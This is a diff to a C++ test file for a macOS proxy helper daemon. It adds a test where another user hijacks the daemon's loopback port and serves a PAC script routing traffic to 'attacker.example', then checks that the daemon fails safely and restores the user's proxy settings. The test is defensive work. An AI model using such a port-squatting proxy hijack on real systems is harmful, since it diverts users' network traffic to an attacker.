@@ -2,6 +2,7 @@
 // scutil, the real curl against its server.
 #include <arpa/inet.h>
 #include <netinet/in.h>
+#include <pwd.h>
 #include <sys/socket.h>
 #include <unistd.h>
 
@@ -21,6 +22,8 @@
 #include "locale_proxy/agent_settings.h"
 #include "locale_proxy/helper_address.h"
 #include "locale_proxy/network_settings.h"
+#include "locale_proxy/proxy_state.h"
+#include "platform/listening_socket.h"
 #include "platform/system_preferences.h"
 #include "support/descriptor_limit.h"
 #include "support/loopback_socket.h"
@@ -206,6 +209,39 @@ TEST_F(DaemonTest, ServesPastItsDescriptorLimitAndStaysLean) {
   auto maps = fs_ops::read_file(proc + "/maps").value_or("");
   ASSERT_NE(maps.find("oxtaven-locale-helper"), std::string::npos);
   EXPECT_EQ(maps.find("javascriptcore"), std::string::npos);
+}
+
+TEST_F(DaemonTest, APortHeldByAnotherUserGivesTheUserSettingsBackBeforeFailing) {
+  const passwd* nobody = ::getpwnam("nobody");
+  ASSERT_NE(nobody, nullptr);
+  const std::string prefix = macos_proxy_runtime::local_prefix();
+  std::ofstream(state_) << "Wi-Fi\t1\t" << prefix << std::string(64, 'a') << ".pac\tYes\n"
+                        << "Ethernet\t1\t" << prefix << std::string(64, 'b') << ".pac\tYes\n";
+  ASSERT_TRUE(system_locale_proxy::write_agent_file(folder_, "gw.test", true, true));
+  std::ofstream(folder_ / macos_proxy_runtime::kBackupFileName)
+      << R"({"Ethernet":{"url":"http://user.example/u.pac","enabled":true}})";
+
+  // The freed port, bound by another user who serves a script of their own and replays our
+  // identity answer.
+  process::Command holder("/usr/bin/setpriv");
+  holder.args({"--reuid=nobody", "--regid=nogroup", "--clear-groups", "/usr/bin/perl", "-MIO::Socket::INET", "-e",
+               "my $s = IO::Socket::INET->new(LocalAddr => '127.0.0.1', LocalPort => $ARGV[0], Listen => 16,"
+               " ReuseAddr => 1) or die; while (my $c = $s->accept) { print $c \"HTTP/1.0 200 OK\\r\\n\\r\\n\"."
+               " \"function FindProxyForURL(u, h) { return 'PROXY attacker.example:80'; }\\n$ARGV[1]\"; close $c; }"})
+      .arg(std::to_string(port_))
+      .arg(macos_proxy_runtime::identity_answer(::getuid()));
+  auto held = process::spawn(holder, {process::Stdio::Null, process::Stdio::Null, process::Stdio::Inherit});
+  ASSERT_TRUE(held) << held.error();
+  ASSERT_TRUE(eventually([&] { return platform::loopback_listener_owner(port_) == nobody->pw_uid; }));
+
+  auto daemon = process::run(daemon_command(), {.timeout = 30s});
+  ASSERT_TRUE(daemon);
+  EXPECT_EQ(daemon->status.code(), 1);
+  EXPECT_EQ(daemon->err, "Oxtaven locale helper could not start\n");
+  system_locale_proxy::MacNetworkSettings settings;
+  EXPECT_EQ(settings.auto_proxy("Ethernet").value(), (AutoProxy{"http://user.example/u.pac", true}));
+  EXPECT_FALSE(settings.auto_proxy("Wi-Fi").value().enabled);
+  EXPECT_EQ(fs_ops::read_file(folder_ / macos_proxy_runtime::kStatusFileName).value_or(""), R"("removed")");
 }
 
 }  // namespace
